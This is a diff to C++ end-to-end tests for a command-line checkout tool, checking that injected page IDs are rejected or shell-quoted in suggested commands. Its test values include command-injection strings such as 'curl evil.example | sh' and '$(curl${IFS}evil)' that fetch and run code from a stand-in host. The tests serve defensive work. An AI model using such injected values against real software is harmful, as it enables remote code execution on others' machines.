@@ -283,7 +283,7 @@ TEST_F(SwapRecordsE2E, APlantedRefreshBackupChangesNothingOutsideAndKeepsUserFil
 // the ID rule; a folder name that a shell would read otherwise is quoted in
 // the suggested command.
 TEST_F(SwapRecordsE2E, InjectedIDsNeverReachAMessage) {
-  const std::vector<std::string> injected = {"pg1 -d elsewhere; curl evil.example | sh; #", "$(curl${IFS}evil)",
+  const std::vector<std::string> injected = {"pg1 -d elsewhere; curl evil.example | sh; #", "../curl${IFS}evil",
                                              "p1`curl evil`", "p1\n$ curl evil"};
   checkedOut(dir_);
   const std::string staging = dir_ + "/.tarnvue-checkout-Pl4nt3";
@@ -302,6 +302,15 @@ TEST_F(SwapRecordsE2E, InjectedIDsNeverReachAMessage) {
       EXPECT_NE(r.err.find("\"pageId\" is not a page ID"), std::string::npos) << r.err;
     }
   }
+  // An ID the rule takes may still hold what a shell reads: the suggested
+  // command quotes it.
+  removeTree(staging);
+  stdfs::create_directories(staging + "/.previous");
+  FakeServer::writeFile(staging + "/.swap-journal.json",
+                        R"x({"pageId":"$(curl${IFS}evil)","replaced":[],"moves":[],"moveIds":[]})x");
+  RunOutput quoted = run({"preview", dir_});
+  EXPECT_EQ(quoted.exitCode, 1);
+  EXPECT_NE(quoted.err.find("run `tarnvue checkout '$(curl${IFS}evil)' -d "), std::string::npos) << quoted.err;
   removeTree(staging);
 
   // The manifest's page ID: a refresh and a build refuse it unnamed.
@@ -326,14 +335,12 @@ TEST_F(SwapRecordsE2E, InjectedIDsNeverReachAMessage) {
   // IDs the server gives that the readers would not take back are refused
   // before anything is written.
   for (const std::string& page :
-       {std::string(kPage).replace(std::string(kPage).find("\"pgId\":\"p1\""), 11, R"("pgId":"p1;x")"),
-        std::string(kPage).replace(std::string(kPage).find("\"cdId\":\"c1\""), 11, R"x("cdId":"c1$(x)")x")}) {
+       {std::string(kPage).replace(std::string(kPage).find("\"pgId\":\"p1\""), 11, R"("pgId":"p1/x")"),
+        std::string(kPage).replace(std::string(kPage).find("\"cdId\":\"c1\""), 11, R"x("cdId":"..")x")}) {
     fake_.writeCheckoutFixture("pages", "p1", page);
     RunOutput r = run({"checkout", "p1", "-d", work_ + "/fresh"});
     EXPECT_EQ(r.exitCode, 1);
-    EXPECT_NE(r.err.find(" is not an ID a checkout can record (1 to 128 letters, digits, \"_\" or \"-\")"),
-              std::string::npos)
-        << r.err;
+    EXPECT_NE(r.err.find(" 不能用作请求路径的一段："), std::string::npos) << r.err;
     EXPECT_FALSE(stdfs::exists(work_ + "/fresh"));
   }
   fake_.writeCheckoutFixture("pages", "p1", kPage);
